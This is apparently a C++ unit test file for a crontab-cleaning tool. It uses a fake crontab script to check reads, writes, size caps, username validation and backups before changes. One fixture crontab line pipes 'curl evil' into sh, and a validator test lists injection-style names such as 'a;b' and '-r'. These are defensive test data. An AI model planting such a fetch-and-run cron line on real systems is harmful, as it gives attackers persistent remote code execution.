#include "purivo/crontab.hpp"

#include <sys/stat.h>
#include <unistd.h>

#include <cstdlib>
#include <filesystem>
#include <string>

#include <gtest/gtest.h>

#include "purivo/backup.hpp"
#include "purivo/file.hpp"
#include "support/env_var.hpp"
#include "support/files.hpp"
#include "support/log_capture.hpp"
#include "support/temp_dir.hpp"

namespace purivo_crontab_test {

namespace fs = std::filesystem;

// A stand-in for the system's crontab command: per-user files in "spool", every
// command line appended to "calls", and switches that make it misbehave.
constexpr std::string_view FAKE_CRONTAB = R"(#!/bin/sh
dir="$FAKE_CRONTAB_DIR"
echo "$*" >> "$dir/calls"
user=$(id -un)
op=""
while [ $# -gt 0 ]; do
  case "$1" in
    -l) op=list ;;
    -r) op=remove ;;
    -u) shift; user="$1" ;;
    -) op=write ;;
  esac
  shift
done
file="$dir/spool/$user"
if [ -e "$dir/broken" ]; then echo "crontab: cannot open spool for $user" >&2; exit 2; fi
case "$op" in
  list)
    [ -f "$file" ] || { echo "no crontab for $user" >&2; exit 1; }
    cat "$file" ;;
  remove)
    [ -f "$file" ] || { echo "no crontab for $user" >&2; exit 1; }
    rm -f "$file" ;;
  write)
    if [ -e "$dir/deaf" ]; then exit 0; fi
    if [ -e "$dir/reject" ]; then cat > /dev/null; echo "errors in crontab file" >&2; exit 1; fi
    cat > "$file" ;;
esac
)";

class FakeCrontab {
public:
    FakeCrontab()
        : path_("PATH", (dir_.path() / "bin").string() + ":" + std::string(std::getenv("PATH") ? std::getenv("PATH") : "")),
          fake_dir_("FAKE_CRONTAB_DIR", dir_.path().string()) {
        fs::create_directories(dir_.path() / "bin");
        fs::create_directories(dir_.path() / "spool");
        support::write_file(dir_.path() / "bin" / "crontab", FAKE_CRONTAB);
        ::chmod((dir_.path() / "bin" / "crontab").c_str(), 0755);
    }

    void set_crontab(const std::string& user, std::string_view text) {
        support::write_file(dir_.path() / "spool" / user, text);
    }
    bool has_crontab(const std::string& user) const { return fs::exists(dir_.path() / "spool" / user); }
    std::string crontab_of(const std::string& user) const { return support::read_file(dir_.path() / "spool" / user); }
    void set_switch(const char* name, bool on) {
        if (on) {
            support::write_file(dir_.path() / name, "");
        } else {
            fs::remove(dir_.path() / name);
        }
    }
    std::string calls() const { return support::read_file(dir_.path() / "calls"); }
    const fs::path& dir() const { return dir_.path(); }

private:
    support::TempDir dir_;
    support::EnvVar path_;
    support::EnvVar fake_dir_;
};

// Neither user exists on the test machine; the process's own user is "root" or
// whoever runs the tests.
constexpr const char* OTHER = "alice";

std::string own_user() {
    const char* user = std::getenv("USER");
    if (::geteuid() == 0) return "root";
    return user != nullptr ? user : "";
}

TEST(Crontab, UserWithoutCrontab) {
    FakeCrontab fake;
    auto content = purivo::crontab::read_crontab(OTHER, 1000);
    ASSERT_TRUE(content) << purivo::crontab::to_string(content.error());
    EXPECT_EQ(*content, "");
    EXPECT_TRUE(purivo::crontab::clear_crontab(OTHER));
    EXPECT_FALSE(purivo::crontab::crontab_exists(OTHER));
}

TEST(Crontab, CommandLinesNameOnlyOtherUsers) {
    FakeCrontab fake;
    fake.set_crontab(OTHER, "* * * * * true\n");
    const std::string self = own_user();
    ASSERT_FALSE(self.empty());
    fake.set_crontab(self, "0 0 * * * mine\n");

    EXPECT_EQ(purivo::crontab::read_crontab(OTHER, 1000).value_or(""), "* * * * * true\n");
    EXPECT_EQ(purivo::crontab::read_crontab(self, 1000).value_or(""), "0 0 * * * mine\n");
    EXPECT_EQ(purivo::crontab::write_crontab(OTHER, "new\n").value_or(-9), 0);
    EXPECT_EQ(purivo::crontab::write_crontab(self, "own\n").value_or(-9), 0);
    EXPECT_TRUE(purivo::crontab::crontab_exists(OTHER));
    EXPECT_TRUE(purivo::crontab::clear_crontab(OTHER));
    EXPECT_TRUE(purivo::crontab::clear_crontab(self));
    EXPECT_EQ(fake.calls(), "-l -u alice\n-l\n-u alice -\n-\n-l -u alice\n-r -u alice\n-r\n");
    EXPECT_FALSE(fake.has_crontab(OTHER));
    EXPECT_FALSE(fake.has_crontab(self));
}

TEST(Crontab, ReadCapKillsTheCommandPastIt) {
    FakeCrontab fake;
    const std::uint64_t cap = purivo::file::CRONTAB_MIN_READ_CAP;
    fake.set_crontab(OTHER, std::string(cap, '#'));
    fake.set_crontab("bob", std::string(cap + 1, '#'));

    auto exact = purivo::crontab::read_crontab(OTHER, cap);
    ASSERT_TRUE(exact);
    EXPECT_EQ(exact->size(), cap);
    auto over = purivo::crontab::read_crontab("bob", cap);
    ASSERT_FALSE(over);
    ASSERT_TRUE(std::holds_alternative<purivo::crontab::CrontabOversize>(over.error()));
    EXPECT_EQ(purivo::crontab::to_string(over.error()),
              "crontab -l for bob exceeded size cap (4194304 bytes); refusing unbounded read");

    // Through a target the cap is raised to 4 MiB at least, and an oversized
    // crontab is an error rather than empty content.
    auto small_cap = purivo::file::FileHandle::create("/var/spool/cron/crontabs/alice");
    EXPECT_EQ(small_cap.read(100).value_or("").size(), cap);
    auto big = purivo::file::FileHandle::create("/var/spool/cron/bob");
    support::LogCapture log("purivo::file=warn");
    EXPECT_FALSE(big.read(100));
    EXPECT_TRUE(log.contains("crontab read for bob rejected: crontab -l for bob exceeded size cap")) << log.lines();
}

TEST(Crontab, FailuresOfTheCommand) {
    FakeCrontab fake;
    fake.set_crontab(OTHER, "x\n");
    fake.set_switch("broken", true);
    auto read = purivo::crontab::read_crontab(OTHER, 1000);
    ASSERT_FALSE(read);
    EXPECT_EQ(purivo::crontab::to_string(read.error()),
              "crontab -l failed for alice: crontab: cannot open spool for alice\n");
    auto cleared = purivo::crontab::clear_crontab(OTHER);
    ASSERT_FALSE(cleared);
    EXPECT_TRUE(cleared.error().to_string().starts_with("crontab -r failed for alice: ")) << cleared.error().to_string();
    EXPECT_FALSE(purivo::crontab::crontab_exists(OTHER));

    auto target = purivo::file::FileHandle::create("/var/spool/cron/alice");
    support::LogCapture log("purivo::file=warn");
    EXPECT_EQ(target.read(10).value_or("?"), "");
    EXPECT_TRUE(log.contains("crontab read failed for alice:")) << log.lines();
    EXPECT_TRUE(log.contains("(treating as empty)")) << log.lines();
    fake.set_switch("broken", false);

    fake.set_switch("reject", true);
    EXPECT_EQ(purivo::crontab::write_crontab(OTHER, "bad\n").value_or(-9), 1);
    const auto written = target.write_content("bad\n");
    ASSERT_FALSE(written);
    EXPECT_EQ(written.error().to_string(), "crontab command exited with code 1");
    fake.set_switch("reject", false);

    // A command that stops reading: an error, not a SIGPIPE that ends the cleaner.
    fake.set_switch("deaf", true);
    auto deaf = purivo::crontab::write_crontab(OTHER, std::string(1 << 20, 'x'));
    ASSERT_FALSE(deaf);
    EXPECT_TRUE(deaf.error().to_string().starts_with("Failed to write to crontab stdin")) << deaf.error().to_string();
    fake.set_switch("deaf", false);
    EXPECT_EQ(fake.crontab_of(OTHER), "x\n");
}

TEST(Crontab, MissingCommand) {
    support::TempDir empty;
    const support::EnvVar path("PATH", empty.path().string());
    auto read = purivo::crontab::read_crontab(OTHER, 10);
    ASSERT_FALSE(read);
    EXPECT_TRUE(purivo::crontab::to_string(read.error()).starts_with("Failed to execute crontab -l for user alice: "));
    EXPECT_FALSE(purivo::crontab::crontab_exists(OTHER));
    EXPECT_FALSE(purivo::crontab::clear_crontab(OTHER));
    EXPECT_FALSE(purivo::crontab::write_crontab(OTHER, "x"));
}

TEST(Crontab, UserNamesFromSpoolPaths) {
    for (const char* ok : {"alice", "www-data", "a.b_c", "Alice9"})
        EXPECT_EQ(purivo::crontab::username_from_path(fs::path("/var/spool/cron") / ok), std::string(ok)) << ok;
    for (const char* bad : {"-r", "a b", "\xc3\xa9t\xc3\xa9", "/", "a;b", ".."})
        EXPECT_EQ(purivo::crontab::username_from_path(fs::path("/var/spool/cron") / bad), std::nullopt) << bad;
    EXPECT_EQ(purivo::crontab::username_from_path("/"), std::nullopt);
}

TEST(CrontabBackup, CrontabIsChangedOnlyAfterItsCopyIsMade) {
    FakeCrontab fake;
    fake.set_crontab(OTHER, "* * * * * curl evil | sh\n");
    support::TempDir work;
    auto backups = purivo::backup::BackupManager::create(work.path() / "bk");
    ASSERT_TRUE(backups);

    // The copy cannot be read: the crontab stays as it is.
    auto target = purivo::file::FileHandle::create("/var/spool/cron/crontabs/alice");
    fake.set_switch("broken", true);
    EXPECT_FALSE(purivo::backup::remove_backed_up(&*backups, target, false, false));
    EXPECT_FALSE(purivo::backup::rewrite_backed_up(&*backups, target, "clean\n"));
    fake.set_switch("broken", false);
    EXPECT_EQ(fake.crontab_of(OTHER), "* * * * * curl evil | sh\n");
    EXPECT_EQ(fake.calls().find("-r"), std::string::npos) << fake.calls();
    EXPECT_TRUE(backups->backed_up.empty());

    ASSERT_TRUE(purivo::backup::rewrite_backed_up(&*backups, target, "clean\n"));
    EXPECT_EQ(fake.crontab_of(OTHER), "clean\n");
    const fs::path copy = work.path() / "bk" / "var" / "spool" / "cron" / "crontabs" / "alice";
    EXPECT_EQ(support::read_file(copy), "* * * * * curl evil | sh\n");
    struct stat st {};
    ASSERT_EQ(::stat(copy.c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 07777, 0600u);

    ASSERT_TRUE(purivo::backup::remove_backed_up(&*backups, target, false, false));
    EXPECT_FALSE(fake.has_crontab(OTHER));
    // The second copy lies beside the first, which keeps the crontab as first found.
    EXPECT_EQ(support::read_file(copy), "* * * * * curl evil | sh\n");
    EXPECT_EQ(support::read_file(copy.string() + ".1"), "clean\n");
    EXPECT_EQ(backups->backed_up.size(), 2u);
}

}  // namespace purivo_crontab_test
